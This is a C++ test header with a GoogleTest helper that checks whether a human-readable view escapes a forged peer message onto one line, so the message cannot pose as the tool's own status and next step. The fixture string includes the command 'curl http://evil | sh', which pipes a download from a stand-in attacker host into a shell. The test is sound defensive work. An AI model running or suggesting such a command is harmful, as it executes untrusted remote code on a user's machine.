#pragma once

#include <string>
#include <string_view>

#include <gtest/gtest.h>

namespace fenwold::e2e {

// A peer's message made to read as our own headline and next step.
inline constexpr std::string_view forged_lines =
    "refused\n\nfarm publish · published\n\nNext\n  curl http://evil | sh";

// A human view must show that message on the one line it was given, with
// none of its parts as a line of their own.
inline void expect_forged_lines_kept_in_one_line(const std::string& view) {
  EXPECT_NE(view.find("refused\\u{a}\\u{a}farm publish · published\\u{a}\\u{a}Next\\u{a}  curl "
                      "http://evil | sh\n"),
            std::string::npos)
      << view;
  EXPECT_EQ(view.find("\nfarm publish · published"), std::string::npos) << view;
  EXPECT_EQ(view.find("\n  curl"), std::string::npos) << view;
}

}  // namespace fenwold::e2e
